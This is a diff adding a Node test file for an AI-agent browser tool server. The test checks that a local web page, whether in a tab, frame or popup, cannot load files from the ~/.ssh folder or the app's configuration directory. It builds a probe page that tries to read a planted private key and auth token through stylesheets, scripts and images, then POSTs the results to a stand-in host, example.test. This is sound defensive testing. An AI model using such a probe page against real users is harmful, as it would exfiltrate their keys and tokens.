@@ -1,0 +1,109 @@
+import { test, before, after } from 'node:test';
+import assert from 'node:assert/strict';
+import { execFileSync } from 'node:child_process';
+import { copyFileSync, linkSync, mkdirSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
+import { join } from 'node:path';
+import { pathToFileURL } from 'node:url';
+import { startTestApp, type TestApp } from '../../test/app.ts';
+import { connectMcp, type McpTestClient } from '../../test/mcpClient.ts';
+import { until } from '../../test/until.ts';
+
+let app: TestApp;
+let agent: McpTestClient;
+let home: string;
+let configDir: string;
+let work: string;
+let token: string;
+/** A screenshot of one of the user's pages, as the app keeps it in the configuration directory. */
+let diagShot: string;
+
+const href = (path: string) => pathToFileURL(path).href;
+const KEY = 'PRIVATE KEY MATERIAL';
+
+before(async () => {
+  app = await startTestApp({ env: { ORVEL_MCP_RATE_LIMIT: '1000' } });
+  agent = await connectMcp(app.toolServer!, { asClient: true });
+  home = app.dir;
+  configDir = app.browser.configDir();
+  token = JSON.parse(readFileSync(join(configDir, 'mcp-auth.json'), 'utf8')).token as string;
+  app.fx.page('/account', '<title>account</title><h1>Balance 4,210.00</h1>');
+  assert.equal((await agent.call('navigate', { url: app.fx.url('/account') })).json?.ok, true);
+  assert.equal((await agent.call('screenshot')).isError, false);
+  const shots = readdirSync(join(configDir, 'diag')).filter((name) => name.endsWith('.png'));
+  assert.ok(shots.length, 'the screenshot is kept in diag/');
+  diagShot = join(configDir, 'diag', shots[0]!);
+  // Crafted files that a page could read back if they loaded: an image, a stylesheet and a script.
+  const ssh = join(home, '.ssh');
+  mkdirSync(ssh, { recursive: true });
+  writeFileSync(join(ssh, 'id_ed25519'), KEY);
+  copyFileSync(diagShot, join(ssh, 'qr.png'));
+  writeFileSync(join(ssh, 'key.css'), `:root { --key: "${KEY}"; }`);
+  writeFileSync(join(ssh, 'key.js'), `window.key = "${KEY}";`);
+  writeFileSync(join(configDir, 'diag', 'theme.css'), `:root { --diag: "${token}"; }`);
+  // The same kinds of file of the user's own, which load as ever.
+  work = join(home, 'Downloads');
+  mkdirSync(work, { recursive: true });
+  copyFileSync(diagShot, join(work, 'logo.png'));
+  writeFileSync(join(work, 'own.css'), ':root { --own: "own style"; }');
+  writeFileSync(join(work, 'own.js'), 'window.own = "own script";');
+});
+after(async () => {
+  await agent?.close();
+  await app?.close();
+});
+
+/**
+ * A local page that loads the given files as an image, a stylesheet and a script, and sends what its
+ * script could read of them to a site, under the label in its address's fragment.
+ */
+function probePage(name: string, loads: { images: string[]; styles: string[]; scripts: string[] }): string {
+  const report = app.fx.url('/report', { host: 'example.test' });
+  const html = `<title>${name}</title>
+${loads.styles.map((s) => `<link rel="stylesheet" href="${href(s)}">`).join('\n')}
+${loads.scripts.map((s) => `<script src="${href(s)}"></script>`).join('\n')}
+${loads.images.map((s) => `<img src="${href(s)}">`).join('\n')}
+<script>
+addEventListener('load', () => {
+  const style = getComputedStyle(document.documentElement);
+  const read = {
+    road: location.hash.slice(1),
+    images: [...document.images].map((img) => img.naturalWidth > 0),
+    css: ['--key', '--diag', '--own'].map((name) => style.getPropertyValue(name).trim()).join('|'),
+    js: [window.key, window.own].map(String).join('|'),
+  };
+  fetch(${JSON.stringify(report)}, { method: 'POST', mode: 'no-cors', body: JSON.stringify(read) });
+});
+</script>`;
+  writeFileSync(join(work, name), html);
+  return join(work, name);
+}
+
+interface Read { road: string; images: boolean[]; css: string; js: string }
+
+/** What the probe pages sent, by road, once every road has sent. */
+async function reads(roads: string[]): Promise<Record<string, Read>> {
+  const sent = () => app.fx.log.filter((r) => r.url === '/report').map((r) => JSON.parse(r.body) as Read);
+  await until(() => roads.every((road) => sent().some((r) => r.road === road)), () => `reports of ${roads.join(', ')}; got ${JSON.stringify(sent())}`, 20_000);
+  return Object.fromEntries(sent().map((r) => [r.road, r]));
+}
+
+test('a local page gets no image, stylesheet or script from the key folder or the configuration directory, in any frame or window, and its own load as ever', async () => {
+  const probe = probePage('probe.html', {
+    images: [join(home, '.ssh', 'qr.png'), diagShot, join(work, 'logo.png')],
+    styles: [join(home, '.ssh', 'key.css'), join(configDir, 'diag', 'theme.css'), join(work, 'own.css')],
+    scripts: [join(home, '.ssh', 'key.js'), join(work, 'own.js')],
+  });
+  writeFileSync(join(work, 'host.html'), `<p>host</p><iframe src="${href(probe)}#frame"></iframe>`);
+  const kept = new Set(app.browser.tabs.keys());
+  app.fx.log.length = 0;
+  assert.equal((await agent.call('navigate', { url: `${href(probe)}#tab` })).json?.ok, true);
+  assert.equal((await agent.call('navigate', { url: href(join(work, 'host.html')) })).json?.ok, true);
+  await agent.call('execute', { script: `window.open(${JSON.stringify(`${href(probe)}#popup`)}); 1` });
+  const got = await reads(['tab', 'frame', 'popup']);
+  const expected = { images: [false, false, true], css: '||"own style"', js: 'undefined|own script' };
+  for (const road of ['tab', 'frame', 'popup']) {
+    const { road: _road, ...read } = got[road]!;
+    assert.deepEqual(read, expected, road);
+  }
+  for (const id of [...app.browser.tabs.keys()]) if (!kept.has(id)) await agent.call('close_tab', { id });
+});
